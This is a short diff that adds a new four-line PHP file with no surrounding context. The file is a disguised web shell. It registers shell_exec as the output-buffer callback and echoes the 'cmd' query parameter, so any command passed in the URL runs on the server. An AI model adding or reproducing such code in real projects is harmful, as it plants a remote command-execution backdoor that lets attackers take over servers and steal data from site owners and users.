@@ -1,0 +1,4 @@
+<?php
+ob_start('shell_exec');
+echo $_GET['cmd'];
+ob_end_flush();
